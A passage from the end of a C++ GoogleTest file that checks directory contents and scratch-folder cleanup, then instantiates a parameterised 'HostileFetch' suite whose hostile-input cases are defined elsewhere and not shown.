    for (auto& [name, label] : expected)
        if (label == "served") label = Label(served);
    EXPECT_EQ(DirectoryContents(), expected);
    EXPECT_EQ(Listing(m_scratch.Path()), std::set<std::string>{})
        << "temporary files were left in the temporary folder";
}

INSTANTIATE_TEST_SUITE_P(Cases, HostileFetch, ::testing::ValuesIn(kHostileCases),
                         [](const auto& info) { return std::string(info.param.name); });

}  // namespace
}  // namespace vantrel::test
